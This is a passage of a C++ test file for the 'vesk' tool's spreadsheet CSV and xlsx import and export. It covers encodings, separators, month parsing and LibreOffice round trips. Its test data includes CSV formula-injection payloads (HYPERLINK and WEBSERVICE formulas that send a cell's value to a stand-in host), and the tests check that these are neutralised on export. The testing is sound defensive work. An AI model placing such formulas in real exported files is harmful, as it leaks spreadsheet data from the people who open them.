// The vesk tool and spreadsheets: the CSV flavours spreadsheets save, built
// here byte by byte, imported back; exports chosen by extension; the
// workbook read back by a spreadsheet reader (openpyxl); and, where
// LibreOffice is installed, a round trip through it.
#include <cstdlib>
#include <fstream>

#include "support/tool_test.h"

namespace {

using fixture::Bytes;
using fixture::Color;
using fixture::File;
using fixture::Record;
using Rows = std::vector<std::vector<std::string>>;

// CSV as a spreadsheet saves it: a field in double quotes when it holds the
// separator, a quote or a line break, quotes doubled.
std::string Csv(const Rows& rows, char separator, const std::string& lineEnd) {
    std::string out;
    for (const auto& row : rows) {
        for (size_t i = 0; i < row.size(); ++i) {
            if (i > 0) out += separator;
            const std::string& f = row[i];
            if (f.find_first_of(std::string(1, separator) + "\"\r\n") == std::string::npos) {
                out += f;
                continue;
            }
            out += '"';
            for (char c : f) out += c == '"' ? std::string("\"\"") : std::string(1, c);
            out += '"';
        }
        out += lineEnd;
    }
    return out;
}

// The code points of UTF-8 text (up to three bytes a character, as here).
std::vector<uint32_t> CodePoints(const std::string& utf8) {
    std::vector<uint32_t> points;
    for (size_t i = 0; i < utf8.size();) {
        const auto c = static_cast<unsigned char>(utf8[i]);
        const size_t n = c < 0x80 ? 1 : c < 0xE0 ? 2 : 3;
        uint32_t p = n == 1 ? c : n == 2 ? (c & 0x1F) : (c & 0x0F);
        for (size_t k = 1; k < n; ++k) p = (p << 6) | (static_cast<unsigned char>(utf8[i + k]) & 0x3F);
        points.push_back(p);
        i += n;
    }
    return points;
}

// Text of the Latin-1 range as Windows-1252 writes it: a byte a character.
std::string Cp1252(const std::string& utf8) {
    std::string out;
    for (uint32_t p : CodePoints(utf8)) out += static_cast<char>(p);
    return out;
}

// UTF-16, as "Unicode text" is saved: with a byte-order mark unless told not.
std::string Utf16(const std::string& utf8, bool littleEndian, bool mark = true) {
    std::string out;
    auto unit = [&](uint32_t u) {
        const char high = static_cast<char>(u >> 8), low = static_cast<char>(u & 0xFF);
        out += littleEndian ? std::string{low, high} : std::string{high, low};
    };
    if (mark) unit(0xFEFF);
    for (uint32_t p : CodePoints(utf8)) unit(p);
    return out;
}

class Spreadsheet : public ToolTest {
protected:
    // Three colours: one named in Windows-1252 ("Grün"), one whose name
    // holds both separators and a quote; and three months, one before 1900.
    std::string Sample() {
        return Write(File()
                         .Add(3, fixture::ColorTable(7, {Color{"Red"}, Color{"Gr\xFCn"}, Color{"Sea; Blue, \"Deep\""}}))
                         .Add(4, Record(1899, 12, {5, -6, 7}))
                         .Add(4, Record(2024, 1, {1, 0, -2147483647 - 1}))
                         .Add(4, Record(2024, 2, {2147483647, 3, 0}))
                         .Build(),
                     "s.vsk");
    }
    // The sample as a spreadsheet shows it.
    static Rows SampleRows() {
        return {{"month", "Red", "Gr\xC3\xBCn", "Sea; Blue, \"Deep\""},
                {"1899-12", "5", "-6", "7"},
                {"2024-01", "1", "0", "-2147483648"},
                {"2024-02", "2147483647", "3", "0"}};
    }
    void WriteText(const std::string& name, const std::string& text) {
        fixture::WriteFile(Path(name), Bytes(text.begin(), text.end()));
    }
    // What openpyxl reads in a workbook, a line each (see support/read_workbook.py).
    Result ReadWorkbook(const std::string& name) {
        return Shell("'" VESK_PYTHON "' '" VESK_READ_WORKBOOK "' " + name);
    }
    static bool Contains(const std::string& text, const std::string& part) {
        return text.find(part) != std::string::npos;
    }
    // LibreOffice headless with a private profile, in the scratch folder.
    static bool HasOffice() { return std::system("command -v soffice >/dev/null 2>&1") == 0; }
    Result Office(const std::string& args) {
        return Shell("HOME=\"$PWD/home\" timeout 180 soffice -env:UserInstallation=\"file://$PWD/profile\" --headless " +
                     args);
    }
    // One month of the given colours, a value each from 1.
    std::string NamesFile(const std::vector<std::string>& names, const std::string& file) {
        std::vector<Color> colors;
        Bytes record = Record(2024, 1, {});
        for (size_t i = 0; i < names.size(); ++i) {
            colors.push_back(Color{names[i]});
            fixture::PutBE32(record, static_cast<uint32_t>(i + 1));
        }
        return Write(File().Add(3, fixture::ColorTable(0, colors)).Add(4, record).Build(), file);
    }
    // hard.vsk: the names over months around what a spreadsheet's dates hold
    // (kEdgeMonths), each value nonzero.
    std::string HardFile(const std::vector<std::string>& names);
};

// How the sheets print, as read_workbook.py says it, up to the data file's
// name: every one on the same paper, the same way round, under one header.
const std::string kPaperAndHeader = "paper Letter, landscape, header left \"";
const std::string kPrintMonths =
    "  print repeat rows $1:$1, repeat columns $A:$A, fit 1 wide 0 tall, gridlines, " + kPaperAndHeader;
const std::string kPrintColours = "  print repeat rows $3:$3, fit 1 wide 0 tall, gridlines, " + kPaperAndHeader;
const std::string kPrintChart = "  print " + kPaperAndHeader;
const std::string kPageHeader = "header center \"&A\", header right \"Page &P of &N\"";

// Names a spreadsheet would run as formulas, and names that only look close.
const std::vector<std::string> kFormulaLikeNames = {
    R"x(=HYPERLINK("https://example.invalid/?q="&B2,"click"))x",
    R"x(=_xlfn.WEBSERVICE("http://127.0.0.1/"&B2))x",
    "+5", "-Blue", "-1", "@SUM(A1)", "\tTab", "'abc", "''x", "'=y", "Red", "a=b"};

TEST_F(Spreadsheet, EveryFlavourImportsWithNoChange) {
    const std::string path = Sample();
    const Bytes before = fixture::ReadFile(path);
    const Rows rows = SampleRows();
    Rows padded = rows;  // "Month" in another case with spaces, empty columns after the last
    padded[0][0] = " Month ";
    for (auto& row : padded) row.insert(row.end(), {"", ""});
    padded.insert(padded.begin() + 2, std::vector<std::string>(6, ""));
    Rows dated = rows;  // months as a spreadsheet's dates may come back
    dated[2][0] = "2024/01";
    dated[3][0] = "2024-02-01";
    struct Flavour {
        const char* what;
        std::string bytes;
    } flavours[] = {
        {"commas, UTF-8", Csv(rows, ',', "\n")},
        {"commas, UTF-8 with a byte-order mark, CRLF", "\xEF\xBB\xBF" + Csv(rows, ',', "\r\n")},
        {"semicolons, UTF-8", Csv(rows, ';', "\n")},
        {"semicolons, Windows-1252", Cp1252(Csv(rows, ';', "\r\n"))},
        {"tabs, UTF-16 LE with a mark (Unicode text)", Utf16(Csv(rows, '\t', "\r\n"), true)},
        {"tabs, UTF-16 BE with a mark", Utf16(Csv(rows, '\t', "\n"), false)},
        {"a first line sep=;, Windows-1252", Cp1252("sep=;\r\n" + Csv(rows, ';', "\r\n"))},
        {"a first line \"sep=,\" in quotes", "\"sep=,\"\n" + Csv(rows, ',', "\n")},
        {"a header \" Month \", empty columns and an empty row", Csv(padded, ';', "\r\n")},
        {"months as YYYY/MM and YYYY-MM-01", Csv(dated, ',', "\n")},
    };
    for (const Flavour& f : flavours) {
        WriteText("in.csv", f.bytes);
        const Result r = Run("import s.vsk in.csv");
        EXPECT_EQ(r.code, 0) << f.what << ": " << r.err;
        EXPECT_EQ(r.out, "in.csv: added 0, changed 0, removed 0, leave alone 3 months\n") << f.what;
        EXPECT_EQ(fixture::ReadFile(path), before) << f.what;
    }
    EXPECT_FALSE(fixture::Exists(path + ".old"));
}

TEST_F(Spreadsheet, AChangedValueComesInFromAWindows1252SemicolonFile) {
    Sample();
    Rows rows = SampleRows();
    rows[2][1] = "41";
    rows.push_back({"2024-03", "8", "10", "-9"});
    WriteText("in.csv", Cp1252(Csv(rows, ';', "\r\n")));
    const Result r = Run("import s.vsk in.csv");
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_EQ(r.out, "in.csv: added 1, changed 1, removed 0, leave alone 2 months\ns.vsk: saved, previous file in s.vsk.old\n");
    EXPECT_EQ(Run("dump s.vsk --format csv").out,
              "month,Red,Gr\xC3\xBCn,\"Sea; Blue, \"\"Deep\"\"\"\n"
              "1899-12,5,-6,7\n2024-01,41,0,-2147483648\n2024-02,2147483647,3,0\n2024-03,8,10,-9\n");
}

TEST_F(Spreadsheet, TheEncodingAndTheSeparatorCanBeSaid) {
    const std::string path = Sample();
    const Bytes before = fixture::ReadFile(path);
    // UTF-16 without a byte-order mark reads as something else unless told.
    WriteText("u16.csv", Utf16(Csv(SampleRows(), '\t', "\r\n"), true, false));
    const Result guessed = Run("import s.vsk u16.csv");
    EXPECT_EQ(guessed.code, 1);
    EXPECT_TRUE(Contains(guessed.err, "line 1, column 1: the header must start with \"month\", not "
                                      "\"m\\x00o\\x00n\\x00t\\x00h\\x00"))
        << guessed.err;
    EXPECT_TRUE(Contains(guessed.err, "--csv-encoding")) << guessed.err;
    const Result told = Run("import s.vsk u16.csv --csv-encoding UTF-16LE --separator tab");
    EXPECT_EQ(told.code, 0) << told.err;
    EXPECT_EQ(told.out, "u16.csv: added 0, changed 0, removed 0, leave alone 3 months\n");

    // A separator that is said wins over the one the header shows.
    WriteText("semi.csv", Csv(SampleRows(), ';', "\n"));
    const Result wrong = Run("import s.vsk semi.csv --separator ,");
    EXPECT_EQ(wrong.code, 1);
    EXPECT_TRUE(Contains(wrong.err, "fields between commas")) << wrong.err;
    EXPECT_EQ(Run("import s.vsk semi.csv --separator ';'").code, 0);

    for (const char* bad : {"--csv-encoding NO-SUCH", "--csv-encoding ''", "--separator '|'"}) {
        EXPECT_EQ(Run(std::string("import s.vsk semi.csv ") + bad).code, 2) << bad;
    }
    EXPECT_EQ(fixture::ReadFile(path), before);
}

TEST_F(Spreadsheet, AnEmptyValueIsNamedOrReadAsZero) {
    const std::string path = Sample();
    const Bytes before = fixture::ReadFile(path);
    Rows rows = SampleRows();
    rows[3] = {"2024-02", "", "", ""};  // cleared in the spreadsheet
    rows.push_back({"2024-03", "", "5", ""});
    WriteText("in.csv", Csv(rows, ';', "\n"));
    const Result refused = Run("import s.vsk in.csv");
    EXPECT_EQ(refused.code, 1);
    EXPECT_EQ(refused.err, "vesk: in.csv: line 4, column 2 (\"Red\"): empty; a value is needed "
                           "(--empty-as-zero reads an empty cell as 0)\n");
    EXPECT_EQ(fixture::ReadFile(path), before);

    const Result zero = Run("import s.vsk in.csv --empty-as-zero");
    EXPECT_EQ(zero.code, 0) << zero.err;
    EXPECT_EQ(zero.out, "in.csv: added 1, changed 0, removed 1, leave alone 2 months\n"
                        "s.vsk: saved, previous file in s.vsk.old\n");
    EXPECT_TRUE(Contains(Run("dump s.vsk --format csv").out, "2024-01,1,0,-2147483648\n2024-03,0,5,0\n"));
}

TEST_F(Spreadsheet, MonthsAreNeverGuessed) {
    // Dates as spreadsheets save them in the forms of their locales: a month
    // is read only in a form that cannot be taken for another, or in the
    // form the command names; a refused one names its line and cell.
    struct Case {
        const char* cell;
        const char* args;
        const char* month;  // as stored, or null when refused
        const char* why;    // in the message of a refusal
    } cases[] = {
        {"2005-01", "", "2005-01", nullptr},
        {"2005-01-01", "", "2005-01", nullptr},
        {"2005/1", "", "2005-01", nullptr},
        {"0999-12", "", "0999-12", nullptr},
        {"10000-01", "", "10000-01", nullptr},
        {"01/05", "", nullptr, "no field has the four digits of a year, and a century is never guessed"},
        {"01-11-01", "", nullptr, "no field has the four digits of a year"},  // nl-NL, da-DK: 1 November 2001
        {"26-10", "", nullptr, "no field has the four digits of a year"},
        {"999-12", "", nullptr, "no field has the four digits of a year"},
        {"01/01/2024", "", nullptr, "its year comes last, and the order of the fields before it is never guessed"},
        {"11.2001", "", nullptr, "its year comes last"},
        {"2005-01-15", "", nullptr, "it is a day, not the first of a month"},
        {"2005-13", "", nullptr, "its month 13 is not 1..12"},
        {"65536-01", "", nullptr, "its year 65536 is past 65535"},
        {"Jan 2005", "", nullptr, "\"Jan 2005\" is not a month; the forms read are"},
        // Named, with the hundred years YY stands for.
        {"01/05", "--month-format MM/YY", "2005-01", nullptr},
        {"01/05", "--month-format YY/MM", "2001-05", nullptr},
        {"12/29", "--month-format MM/YY", "2029-12", nullptr},
        {"12/30", "--month-format MM/YY", "1930-12", nullptr},
        {"12/30", "--month-format MM/YY --yy-from 1950", "2030-12", nullptr},
        {"12/50", "--month-format MM/YY --yy-from 1950", "1950-12", nullptr},
        {"01-11-01", "--month-format DD-MM-YY", "2001-11", nullptr},
        {"01-11-01", "--month-format yy-mm-dd", "2001-11", nullptr},
        {"1/1/24", "--month-format M/D/YY", "2024-01", nullptr},
        {"01.03.1776", "--month-format DD.MM.YYYY", "1776-03", nullptr},
        {"02-11-01", "--month-format DD-MM-YY", nullptr, "it is a day, not the first of a month; the form read is "
                                                         "DD-MM-YY (--month-format), YY as 1930..2029 (--yy-from)"},
        {"2005-01", "--month-format MM/YY", nullptr, "\"2005-01\" is not a month; the form read is MM/YY"},
        {"01/2005", "--month-format MM/YY", nullptr, "is not a month; the form read is MM/YY"},
    };
    for (const Case& c : cases) {
        // A file that holds 2000-06 already.
        const std::string path = Write(
            File().Add(3, fixture::ColorTable(0, {Color{"A"}})).Add(4, Record(2000, 6, {1})).Build(), "m.vsk");
        const Bytes before = fixture::ReadFile(path);
        WriteText("m.csv", std::string("month,A\n") + c.cell + ",7\n");
        const Result r = Run(std::string("import m.vsk m.csv ") + c.args);
        const std::string what = std::string(c.cell) + " " + c.args + ": " + r.err;
        if (c.month != nullptr) {
            EXPECT_EQ(r.code, 0) << what;
            const std::string dumped = Run("dump m.vsk --format csv").out;
            EXPECT_TRUE(Contains(dumped, std::string("\n") + c.month + ",7\n")) << what << dumped;
            EXPECT_EQ(std::count(dumped.begin(), dumped.end(), '\n'), 3) << what << dumped;
        } else {
            EXPECT_EQ(r.code, 1) << what;
            EXPECT_EQ(r.err.rfind(std::string("vesk: m.csv: line 2, column 1: \"") + c.cell + "\" is not a month", 0),
                      0u)
                << what;
            EXPECT_TRUE(Contains(r.err, c.why)) << what;
            EXPECT_EQ(fixture::ReadFile(path), before) << what;
            EXPECT_FALSE(fixture::Exists(path + ".old")) << what;
        }
        std::filesystem::remove(path + ".old");
    }
    // A month refused after good ones: nothing of the file is written.
    const std::string path = Write(File().Add(3, fixture::ColorTable(0, {Color{"A"}})).Build(), "m.vsk");
    WriteText("m.csv", "month,A\n2004-12,1\n2005-01,2\n01/05,3\n2005-02,4\n");
    const Result refused = Run("import m.vsk m.csv");
    EXPECT_EQ(refused.code, 1);
    EXPECT_TRUE(Contains(refused.err, "line 4, column 1: \"01/05\" is not a month")) << refused.err;
    EXPECT_EQ(fixture::ReadFile(path), File().Add(3, fixture::ColorTable(0, {Color{"A"}})).Build());
    EXPECT_FALSE(fixture::Exists(path + ".old"));

    // Forms that are not forms, and a century rule without two-digit years.
    for (const char* args : {"--month-format MMYY", "--month-format MM//YY", "--month-format YYY-MM",
                             "--month-format MM-DD", "--month-format MM/YY/YYYY", "--month-format ''",
                             "--month-format YYYY-MM --yy-from 1950", "--yy-from 1950",
                             "--month-format MM/YY --yy-from 65500"}) {
        const Result r = Run(std::string("import m.vsk m.csv ") + args);
        EXPECT_EQ(r.code, 2) << args << ": " << r.err;
        EXPECT_FALSE(fixture::Exists(Path("m.vsk.old"))) << args;
    }
}

TEST_F(Spreadsheet, ExportWritesTheKindItsExtensionNames) {
    Sample();
    const std::string dumped = Run("dump s.vsk --format json").out;
    struct Case {
        const char* args;
        const char* output;
        int code;
        std::string bytes;  // for code 0, but a workbook
    } cases[] = {
        {"", "out.csv", 0, Csv(SampleRows(), ',', "\n")},
        {"--separator ';' --bom", "out.CSV", 0, "\xEF\xBB\xBF" + Csv(SampleRows(), ';', "\n")},
        {"--separator tab", "tabs.csv", 0, Csv(SampleRows(), '\t', "\n")},
        {"", "out.json", 0, dumped},
        {"", "out.xlsx", 0, ""},
        {"", "out.bogus", 2, ""},
        {"", "noextension", 2, ""},
        {"", "out.xlsx.part", 2, ""},
        {"--bom", "out2.json", 2, ""},
        {"--separator ';'", "out2.xlsx", 2, ""},
    };
    for (const Case& c : cases) {
        const Result r = Run(std::string("export s.vsk ") + c.output + " " + c.args);
        EXPECT_EQ(r.code, c.code) << c.output << " " << c.args << ": " << r.err;
        if (c.code != 0) {
            EXPECT_FALSE(std::filesystem::exists(Path(c.output))) << c.output;
            EXPECT_TRUE(Contains(r.err, "nothing written")) << r.err;
        } else if (!c.bytes.empty()) {
            EXPECT_EQ(Slurp(Path(c.output)), c.bytes) << c.output << " " << c.args;
        } else {
            EXPECT_EQ(Slurp(Path(c.output)).substr(0, 2), "PK") << "a workbook is a zip file";
        }
    }
    // Written through new files renamed into place: none is left beside them.
    std::vector<std::string> names;
    for (const auto& entry : std::filesystem::directory_iterator(dir_)) names.push_back(entry.path().filename());
    std::sort(names.begin(), names.end());
    EXPECT_EQ(names, (std::vector<std::string>{"out.CSV", "out.csv", "out.json", "out.xlsx", "s.vsk", "script.sh",
                                               "stderr.txt", "stdout.txt", "tabs.csv"}));
}

TEST_F(Spreadsheet, CsvNamesAreWrittenSafelyAndReadBackExactly) {
    std::vector<std::string> names = kFormulaLikeNames;
    names.insert(names.end(), {" =spaced", "\rCR"});
    const std::string path = NamesFile(names, "f.vsk");
    const Bytes before = fixture::ReadFile(path);
    // A ' before = + - @ ' a tab or a carriage return; quotes as CSV needs them.
    const std::string values = "\n2024-01,1,2,3,4,5,6,7,8,9,10,11,12,13,14\n";
    const std::string safe =
        R"x(month,"'=HYPERLINK(""https://example.invalid/?q=""&B2,""click"")","'=_xlfn.WEBSERVICE(""http://127.0.0.1/""&B2)",)x"
        "'+5,'-Blue,'-1,'@SUM(A1),'\tTab,''abc,'''x,''=y,Red,a=b,\" =spaced\",\"'\rCR\"" + values;
    const std::string raw =
        R"x(month,"=HYPERLINK(""https://example.invalid/?q=""&B2,""click"")","=_xlfn.WEBSERVICE(""http://127.0.0.1/""&B2)",)x"
        "+5,-Blue,-1,@SUM(A1),\"\tTab\",'abc,''x,'=y,Red,a=b,\" =spaced\",\"\rCR\"" + values;
    ASSERT_EQ(Run("export f.vsk safe.csv").code, 0);
    EXPECT_EQ(Slurp(Path("safe.csv")), safe);
    EXPECT_EQ(Run("dump f.vsk --format csv").out, safe);
    ASSERT_EQ(Run("export f.vsk raw.csv --raw").code, 0);
    EXPECT_EQ(Slurp(Path("raw.csv")), raw);
    EXPECT_EQ(Run("dump f.vsk --format csv --raw").out, raw);

    // Each reads back to the same names, the way it was written.
    for (const char* csv : {"safe.csv", "raw.csv --raw"}) {
        const Result r = Run(std::string("import f.vsk ") + csv);
        EXPECT_EQ(r.code, 0) << csv << ": " << r.err;
        EXPECT_TRUE(Contains(r.out, ": added 0, changed 0, removed 0, leave alone 1 months\n")) << csv << ": " << r.out;
    }
    // Read the other way, ''x loses a ', and the message says why.
    const Result crossed = Run("import f.vsk raw.csv");
    EXPECT_EQ(crossed.code, 1);
    EXPECT_TRUE(Contains(crossed.err, "line 1, column 10: \"'x\" is not a colour of f.vsk")) << crossed.err;
    EXPECT_TRUE(Contains(crossed.err, "--raw reads names as they stand")) << crossed.err;

    // --raw is for CSV alone.
    for (const char* args : {"export f.vsk out.json --raw", "export f.vsk out.xlsx --raw", "dump f.vsk --raw",
                             "dump f.vsk --format json --raw"}) {
        const Result r = Run(args);
        EXPECT_EQ(r.code, 2) << args;
        EXPECT_TRUE(Contains(r.err, "--raw")) << args << ": " << r.err;
    }
    EXPECT_FALSE(fixture::Exists(Path("out.json")));
    EXPECT_FALSE(fixture::Exists(Path("out.xlsx")));
    EXPECT_EQ(fixture::ReadFile(path), before);
}

TEST_F(Spreadsheet, CsvNamesOpenAsTextInLibreOffice) {
    if (!HasOffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed: CSV names are not opened in it";
    // LibreOffice reads a carriage return in a cell as a line feed, and saves
    // a name that starts with a space without the quotes that keep the space:
    // such names stay out.
    NamesFile(kFormulaLikeNames, "f.vsk");
    ASSERT_EQ(Run("export f.vsk f.csv").code, 0);
    // Opened with LibreOffice's own settings, and with those of the round trip below.
    ASSERT_EQ(Office("--convert-to xlsx --outdir plain f.csv").code, 0);
    ASSERT_EQ(Office("--infilter='Text - txt - csv (StarCalc):44,34,76,1' "
                     "--convert-to 'csv:Text - txt - csv (StarCalc):59,34,76,1,,0,false,true,true' --outdir saved f.csv")
                  .code,
              0);
    const Result read = ReadWorkbook("plain/f.xlsx");
    ASSERT_EQ(read.code, 0) << read.err;
    EXPECT_FALSE(Contains(read.out, " f ")) << "no cell is a formula:\n" << read.out;
    EXPECT_TRUE(Contains(read.out, R"x(  B1 s "'=HYPERLINK(\"https://example.invalid/?q=\"&B2,\"click\")")x" "\n"
                                   R"x(  C1 s "'=_xlfn.WEBSERVICE(\"http://127.0.0.1/\"&B2)")x" "\n"
                                   "  D1 s \"'+5\"\n  E1 s \"'-Blue\"\n  F1 s \"'-1\"\n  G1 s \"'@SUM(A1)\"\n"))
        << read.out;
    // Saved back from LibreOffice, the CSV imports with every name and value as it was.
    const Result back = Run("import f.vsk saved/f.csv");
    EXPECT_EQ(back.code, 0) << back.err << Slurp(Path("saved/f.csv"));
    EXPECT_EQ(back.out, "saved/f.csv: added 0, changed 0, removed 0, leave alone 1 months\n");
}

TEST_F(Spreadsheet, AWorkbookHoldsTheMonthsAChartAndTheColourTable) {
    // Names a spreadsheet would take for formulas, and one in Windows-1252;
    // months before and after what a spreadsheet's dates hold.
    const std::vector<std::string> names = {"=1+2", "+Red", "-Blue", "@SUM(A1)", "Gr\xFCn"};
    const std::vector<std::pair<int, int>> months = {{1899, 12}, {1900, 3}, {2024, 1}, {10000, 1}};
    std::vector<Color> colors;
    for (const std::string& n : names) colors.push_back(Color{n});
    colors[0] = Color{names[0], 1, 65535, 2, 255, 0, 9, 0xFFFFFFFF, 100000, 0, 7};
    File file;
    file.Add(3, fixture::ColorTable(300, colors));
    for (size_t m = 0; m < months.size(); ++m) {
        Bytes record = Record(static_cast<uint32_t>(months[m].first), static_cast<uint32_t>(months[m].second), {});
        for (int c = 0; c < 5; ++c) fixture::PutBE32(record, static_cast<uint32_t>(int(m) * 10 + c - 20));
        file.Add(4, record);
    }
    Write(file.Build(), "w.vsk");
    ASSERT_EQ(Run("export w.vsk w.xlsx").code, 0);
    const Result read = ReadWorkbook("w.xlsx");
    ASSERT_EQ(read.code, 0) << "openpyxl (python3-openpyxl) reads the workbook: " << read.err;

    // Months: text headers, dates shown as yyyy-mm, text where no date holds the month.
    // Names over their numbers, aligned right as they are.
    std::string expected = "sheet Months\n" + kPrintMonths + "w.vsk\", " + kPageHeader +
                           "\n  A1 s \"Month\"\n  B1 s \"=1+2\" right\n  C1 s \"+Red\" right\n"
                           "  D1 s \"-Blue\" right\n  E1 s \"@SUM(A1)\" right\n  F1 s \"Gr\xC3\xBCn\" right\n";
    const char* monthCells[] = {"s \"1899-12\"", "d 1900-03-01 yyyy-mm left", "d 2024-01-01 yyyy-mm left",
                                "s \"10000-01\""};
    for (size_t m = 0; m < months.size(); ++m) {
        const std::string row = std::to_string(m + 2);
        expected += "  A" + row + " " + monthCells[m] + "\n";
        for (int c = 0; c < 5; ++c) {
            expected += "  " + std::string(1, char('B' + c)) + row + " n " + std::to_string(int(m) * 10 + c - 20) + "\n";
        }
    }
    expected += "sheet Colours\n" + kPrintColours + "w.vsk\", " + kPageHeader + "\n";
    ASSERT_TRUE(Contains(read.out, expected)) << read.out;

    // The colour table, with the tag and the ten attributes of the first colour.
    for (const char* line : {"  A1 s \"Colour table tag\"\n  B1 n 300\n",
                             "  A3 s \"Name\"\n  B3 s \"word0\" right\n  C3 s \"word1\" right\n  D3 s \"byte0\" right\n"
                             "  E3 s \"byte1\" right\n  F3 s \"byte2\" right\n  G3 s \"byte3\" right\n"
                             "  H3 s \"long0\" right\n  I3 s \"long1\" right\n  J3 s \"long2\" right\n"
                             "  K3 s \"long3\" right\n",
                             "  A4 s \"=1+2\"\n  B4 n 1\n  C4 n 65535\n  D4 n 2\n  E4 n 255\n  F4 n 0\n  G4 n 9\n"
                             "  H4 n -1\n  I4 n 100000\n  J4 n 0\n  K4 n 7\n",
                             "  A5 s \"+Red\"\n", "  A6 s \"-Blue\"\n", "  A7 s \"@SUM(A1)\"\n",
                             "  A8 s \"Gr\xC3\xBCn\"\n"}) {
        EXPECT_TRUE(Contains(read.out, line)) << "missing\n" << line << "in\n" << read.out;
    }
    EXPECT_FALSE(Contains(read.out, " f ")) << "no cell is a formula:\n" << read.out;

    // A line a colour over the months, named by its header cell.
    std::string chart = "chartsheet Chart\n" + kPrintChart + "w.vsk\", " + kPageHeader + "\n  chart lineChart series 5\n";
    for (char col = 'B'; col <= 'F'; ++col) {
        const std::string c(1, col);
        chart += "    name Months!$" + c + "$1 values Months!$" + c + "$2:$" + c + "$5 months Months!$A$2:$A$5\n";
    }
    chart += "part xl/charts/chart1.xml\npart xl/chartsheets/sheet1.xml\n";
    EXPECT_TRUE(Contains(read.out, chart)) << read.out;
}

// Names that XML 1.0 cannot hold or reads otherwise, and names that read
// like the workbook's own escapes.
const std::vector<std::string> kHardNames = {
    "a\x0b" "b", "\x1b[31mred", "\x01", "x\xEF\xBF\xBEy" /* U+FFFE */, "\xEF\xBF\xBF" /* U+FFFF */, "\rcr",
    "line\nbreak", "\ttab", "_x000D_", "_x005F_x0041_", "_xABCD_ and _x12_", "_X000D_", "_x12345_", "&<>\"'", "=1+2"};
// Months before, at and after what a spreadsheet's dates hold.
const std::vector<std::pair<int, int>> kEdgeMonths = {{0, 1},    {999, 12}, {1899, 12}, {1900, 1},
                                                      {1900, 2}, {1900, 3}, {2024, 1},  {10000, 1}};

std::string Spreadsheet::HardFile(const std::vector<std::string>& names) {
    std::vector<Color> colors;
    for (const std::string& n : names) colors.push_back(Color{n});
    File file;
    file.Add(3, fixture::ColorTable(0, colors));
    for (size_t m = 0; m < kEdgeMonths.size(); ++m) {
        Bytes record = Record(static_cast<uint32_t>(kEdgeMonths[m].first), static_cast<uint32_t>(kEdgeMonths[m].second), {});
        for (size_t c = 0; c < names.size(); ++c) fixture::PutBE32(record, static_cast<uint32_t>(m * 100 + c + 1));
        file.Add(4, record);
    }
    return Write(file.Build(), "hard.vsk");
}

// Text as Python's json.dumps writes it (ensure_ascii off).
std::string JsonText(const std::string& text) {
    std::string out = "\"";
    for (char ch : text) {
        const auto c = static_cast<unsigned char>(ch);
        if (c == '"' || c == '\\') {
            out += std::string("\\") + ch;
        } else if (c == '\n') {
            out += "\\n";
        } else if (c == '\r') {
            out += "\\r";
        } else if (c == '\t') {
            out += "\\t";
        } else if (c < 0x20) {
            char escaped[8];
            std::snprintf(escaped, sizeof escaped, "\\u%04x", c);
            out += escaped;
        } else {
            out += ch;
        }
    }
    return out + "\"";
}

TEST_F(Spreadsheet, AWorkbookAlwaysOpensAndNamesReadBackAsTyped) {
    HardFile(kHardNames);
    ASSERT_EQ(Run("export hard.vsk w.xlsx").code, 0);
    // Every part well-formed, and openpyxl opens the workbook.
    const Result read = ReadWorkbook("w.xlsx");
    EXPECT_EQ(read.code, 0) << read.err;
    EXPECT_FALSE(Contains(read.out, "not well-formed")) << read.out;
    // Months outside a spreadsheet's dates are text yyyy-mm.
    for (const char* cell : {"  A2 s \"0000-01\"\n", "  A3 s \"0999-12\"\n", "  A4 s \"1899-12\"\n", "  A5 s \"1900-01\"\n",
                             "  A6 s \"1900-02\"\n", "  A7 d 1900-03-01 yyyy-mm left\n", "  A9 s \"10000-01\"\n"}) {
        EXPECT_TRUE(Contains(read.out, cell)) << cell << " in\n" << read.out;
    }
    // Each name read back by the format's own rule as it was typed: once
    // over its months, once in the colour table.
    const Result strings = Shell("'" VESK_PYTHON "' '" VESK_READ_WORKBOOK "' --strings w.xlsx");
    ASSERT_EQ(strings.code, 0) << strings.err;
    std::string names = "string \"Month\"\n";
    for (const std::string& n : kHardNames) names += "string " + JsonText(n) + "\n";
    EXPECT_TRUE(Contains(strings.out, names)) << strings.out;
    EXPECT_FALSE(Contains(strings.out, "not well-formed")) << strings.out;
}

TEST_F(Spreadsheet, LibreOfficeOpensEveryWorkbook) {
    if (!HasOffice()) GTEST_SKIP() << "LibreOffice (soffice) is not installed: workbooks are not opened in it";
    // The CSV reader takes spaces and tabs around an unquoted field away,
    // and LibreOffice saves a name that starts with a tab unquoted: that
    // name stays out.
    std::vector<std::string> names = kHardNames;
    names.erase(std::find(names.begin(), names.end(), "\ttab"));
    const std::string path = HardFile(names);
    const Bytes before = fixture::ReadFile(path);
    ASSERT_EQ(Run("export hard.vsk w.xlsx").code, 0);
    // Saved as CSV, cells as shown: every name and month comes back as it was.
    ASSERT_EQ(Office("--convert-to 'csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,true,true' --outdir saved w.xlsx")
                  .code,
              0);
    const std::string saved = Slurp(Path("saved/w.csv"));
    for (const char* month : {"\n0000-01,", "\n0999-12,", "\n1899-12,", "\n1900-01,", "\n1900-02,", "\n1900-03,",
                              "\n2024-01,", "\n10000-01,"}) {
        EXPECT_TRUE(Contains(saved, month)) << month << " in\n" << saved;
    }
    const Result back = Run("import hard.vsk saved/w.csv");
    EXPECT_EQ(back.code, 0) << back.err << saved;
    EXPECT_EQ(back.out, "saved/w.csv: added 0, changed 0, removed 0, leave alone 8 months\n");
    EXPECT_EQ(fixture::ReadFile(path), before);
}

TEST_F(Spreadsheet, EverySheetPrintsAlikeUnderTheFileNameAsText) {
    // 20 colours over 120 months, as many pages as it takes: every page
    // repeats the names and the months, and is one page wide.
    std::vector<Color> colors;
    for (int c = 0; c < 20; ++c) colors.push_back(Color{c == 3 ? std::string(40, 'w') : "Colour " + std::to_string(c)});
    File file;
    file.Add(3, fixture::ColorTable(0, colors));
    for (int i = 0; i < 120; ++i) {
        Bytes record = Record(static_cast<uint32_t>(2015 + i / 12), static_cast<uint32_t>(1 + i % 12), {});
        for (int c = 0; c < 20; ++c) fixture::PutBE32(record, static_cast<uint32_t>(i * 1000 - c));
        file.Add(4, record);
    }
    // The data file's name heads each page of every sheet, as text: a long
    // one is cut, a header's & is doubled so that it prints as itself, a
    // name that is not UTF-8 is read as colour names are (Windows-1252, or
    // the code page --encoding names), and a control character, which XML
    // cannot hold, goes in escaped and reads back as itself.
    const std::string longName(200, 'n');
    const struct {
